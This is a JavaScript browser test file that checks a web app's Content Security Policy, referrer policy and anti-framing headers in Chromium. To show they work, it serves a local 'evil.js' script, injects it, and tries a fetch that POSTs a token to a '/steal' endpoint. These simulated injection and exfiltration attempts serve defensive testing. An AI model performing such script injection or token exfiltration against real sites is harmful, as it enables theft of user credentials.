// The web app's own headers at work in Chromium: a script or a connection to another origin is
// refused, no other site may frame the app, and the app still starts with its encrypted storage.
import assert from 'node:assert/strict';
import http from 'node:http';
import { after, before } from 'node:test';

import { browserTest, serveSystem, shows } from './harness.mjs';

const system = serveSystem();

// Another origin on this machine (another port): it serves a script and a page framing the app.
let other = null;
let otherUrl = '';
const hits = [];
before(async () => {
  other = http.createServer((req, res) => {
    hits.push(req.url);
    if (req.url === '/evil.js') {
      res.writeHead(200, { 'content-type': 'text/javascript', 'access-control-allow-origin': '*' });
      res.end('window.__evil = true;');
      return;
    }
    if (req.url === '/steal') {
      res.writeHead(200, { 'content-type': 'text/plain', 'access-control-allow-origin': '*' });
      res.end('ok');
      return;
    }
    res.writeHead(200, { 'content-type': 'text/html' });
    res.end(`<!DOCTYPE html><iframe id="app" src="${system.url}/"></iframe>`);
  });
  await new Promise((resolve) => other.listen(0, '127.0.0.1', resolve));
  otherUrl = `http://127.0.0.1:${other.address().port}`;
});
after(async () => {
  await new Promise((resolve) => other?.close(resolve) ?? resolve());
});

browserTest(
  'a script from another origin is refused and the app still starts',
  async ({ page }) => {
    const response = await page.goto(`${system.url}/`);
    const headers = response.headers();
    assert.match(headers['content-security-policy'], /script-src 'self'/);
    assert.equal(headers['referrer-policy'], 'no-referrer');
    await shows(page, 'Continue with Google');

    const outcome = await page.evaluate(async (origin) => {
      const violations = [];
      document.addEventListener('securitypolicyviolation', (e) =>
        violations.push(`${e.effectiveDirective} ${e.blockedURI}`),
      );
      const loaded = await new Promise((resolve) => {
        const script = document.createElement('script');
        script.src = `${origin}/evil.js`;
        script.onload = () => resolve('loaded');
        script.onerror = () => resolve('refused');
        document.head.appendChild(script);
      });
      const inline = document.createElement('script');
      inline.textContent = 'window.__inline = true;';
      document.head.appendChild(inline);
      let fetched = 'answered';
      try {
        await fetch(`${origin}/steal`, { method: 'POST', body: 'token' });
      } catch {
        fetched = 'refused';
      }
      // Violation reports arrive as tasks of their own: wait until both are in (or give up).
      const reported = () =>
        violations.some((v) => v.startsWith('script-src')) &&
        violations.some((v) => v.startsWith('connect-src'));
      for (let tries = 0; tries < 250 && !reported(); tries++) {
        await new Promise((resolve) => setTimeout(resolve, 20));
      }
      return {
        loaded,
        ran: window.__evil === true,
        inlineRan: window.__inline === true,
        fetched,
        violations,
        isolated: window.crossOriginIsolated,
      };
    }, otherUrl);

    assert.equal(outcome.loaded, 'refused');
    assert.equal(outcome.ran, false);
    assert.equal(outcome.inlineRan, false);
    assert.equal(outcome.fetched, 'refused');
    assert.ok(
      outcome.violations.some((v) => v.startsWith('script-src') && v.includes('/evil.js')),
      outcome.violations.join('; '),
    );
    assert.ok(
      outcome.violations.some((v) => v.startsWith('connect-src')),
      outcome.violations.join('; '),
    );
    assert.deepEqual(
      hits.filter((h) => h === '/evil.js' || h === '/steal'),
      [],
    );
    assert.equal(outcome.isolated, true);

    // The app is still alive after the refusals: its screen answers.
    await shows(page, 'Continue with Google');
  },
);

browserTest('another site cannot frame the app', async ({ page }) => {
  await page.goto(`${otherUrl}/framing`);
  // A frame of our own, so that its load event (the app or the refusal) is surely seen.
  await page.evaluate(
    (src) =>
      new Promise((resolve) => {
        const frame = document.createElement('iframe');
        frame.name = 'probe';
        frame.onload = () => resolve();
        frame.src = src;
        document.body.appendChild(frame);
      }),
    `${system.url}/welcome`,
  );
  const probe = page.frame({ name: 'probe' });
  assert.ok(probe);
  // A refused frame holds Chromium's error page, never the app.
  assert.notEqual(new URL(probe.url()).origin, new URL(system.url).origin);
  assert.equal(await probe.locator('#root').count(), 0);
});
